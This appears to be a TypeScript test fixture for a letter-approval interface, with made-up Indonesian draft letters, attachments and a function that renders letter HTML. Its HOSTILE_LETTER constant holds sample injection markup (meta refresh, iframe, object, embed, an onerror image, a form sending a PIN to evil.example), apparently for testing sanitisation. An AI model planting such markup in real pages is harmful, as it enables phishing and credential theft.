// Made-up drafts awaiting approval and the letters the details show.
import type { DraftRow } from '../../src/components/kep/kepApprovalReducer';
import {
  incomingDispositions,
  incomingLetters,
  outgoingDispositions,
  outgoingLetters,
} from './kep.fixtures';
import { media } from './media';

const MAKERS = [
  { pn: '90002001', desc: 'Rina Kusuma|Kepala Bagian Umum' },
  { pn: '90002002', desc: 'Bagus Santoso|Analis Hukum' },
];
const RECIPIENTS = [
  'U01|Divisi Human Capital',
  'U01|Divisi Human Capital~U02|Divisi Hukum~U03|Kanwil Jakarta',
  'U04|Divisi Teknologi~U02|Divisi Hukum',
];
const SUBJECTS = [
  'Permohonan cuti bersama',
  'Penunjukan panitia &amp; narasumber',
  'Revisi SOP<br />pengadaan',
];
const SECRECY = ['B', 'R', 'SR'];
const URGENCY = ['B', 'S', 'SS'];
const two = (n: number) => String(n).padStart(2, '0');

export const drafts: DraftRow[] = Array.from({ length: 12 }, (_, i) => {
  const n = i + 1;
  const maker = MAKERS[n % MAKERS.length];
  return {
    id_surat: `DR${n}`,
    pn_maker: maker.pn,
    desc_maker: maker.desc,
    nama_template: n % 2 === 0 ? 'Nota Dinas' : 'Memo Internal',
    kerahasiaan: SECRECY[n % SECRECY.length],
    perihal: `${SUBJECTS[n % SUBJECTS.length]} ${n}`,
    desc_penerima: RECIPIENTS[n % RECIPIENTS.length],
    tgl_maker: `2026-02-${two(28 - n)} 08:30:00`,
    kesegeraan: URGENCY[n % URGENCY.length],
  };
});

export const attachments = [
  { nama_attachment: 'lampiran-1.pdf', url: media('lampiran-surat.pdf') },
  { nama_attachment: 'rekap.anggaran.xls', url: media('rekap-anggaran.xls') },
  { nama_attachment: 'foto', url: media('feed-3.jpg') },
];

const mailboxRows: Array<{ id_surat: string; perihal: string; no_surat: string }> = [
  ...incomingLetters,
  ...outgoingLetters,
  ...incomingDispositions,
  ...outgoingDispositions,
];

/** A letter as the server renders it; an id no mailbox holds still gets a plain letter. */
export function letterHtml(idSurat: string): string {
  const row =
    mailboxRows.find((r) => r.id_surat === idSurat) ?? drafts.find((d) => d.id_surat === idSurat);
  const subject = row?.perihal ?? 'Pemberitahuan';
  const number = row && 'no_surat' in row ? row.no_surat : `${idSurat}/DIR/2026`;
  return [
    '<div style="width:800px;margin:40px auto;font-family:serif">',
    `<p style="text-align:right">Nomor: ${number}</p>`,
    `<h2>Perihal: ${subject}</h2>`,
    '<p>Dengan hormat,</p>',
    '<p>Bersama ini kami sampaikan hal tersebut di atas untuk dapat ditindaklanjuti.</p>',
    '<p>Hormat kami,<br />Divisi Human Capital</p>',
    idSurat === HOSTILE_LETTER ? HOSTILE_PARTS : '',
    '</div>',
  ].join('');
}

/** A letter whose mark-up tries to load, run, send and navigate by itself. */
export const HOSTILE_LETTER = 'SM-HOSTILE';
const HOSTILE_PARTS = [
  '<meta http-equiv="refresh" content="1;url=https://evil.example/refresh">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<object data="https://evil.example/object.swf"></object>',
  '<embed src="https://evil.example/embed.pdf">',
  '<form action="https://evil.example/form"><input name="pin"></form>',
  '<img src="http://evil.example/clear.png" onerror="document.title=1">',
  '<a href="http://evil.example/clear">Tautan http</a>',
  '<a href="https://velka.co.id/surat">Tautan https</a>',
].join('');

export const LETTER_NOT_FOUND = 'Surat tidak ditemukan';
